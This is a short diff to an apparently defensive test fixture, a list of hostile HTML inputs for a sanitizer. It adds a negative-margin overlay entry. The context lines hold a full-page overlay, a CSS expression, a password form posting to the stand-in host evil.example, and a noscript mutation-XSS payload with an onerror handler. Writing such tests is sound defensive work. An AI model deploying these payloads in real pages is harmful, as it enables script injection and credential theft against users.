@@ -22,6 +22,7 @@ export const HOSTILE: [name: string, html: string][] = [
     'a page-covering overlay',
     '<div style="position: fixed; top: 0; left: 0; width: 100%; z-index: 9999">覆盖</div>',
   ],
+  ['a negative margin over the page', '<p style="margin-top: -600px; margin-left: -200px">盖住上方</p>'],
   ['a CSS expression', '<p style="width: expression(alert(1))">旧浏览器</p>'],
   ['a form that posts away', '<form action="https://evil.example/"><input name="password"></form>'],
   ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>'],
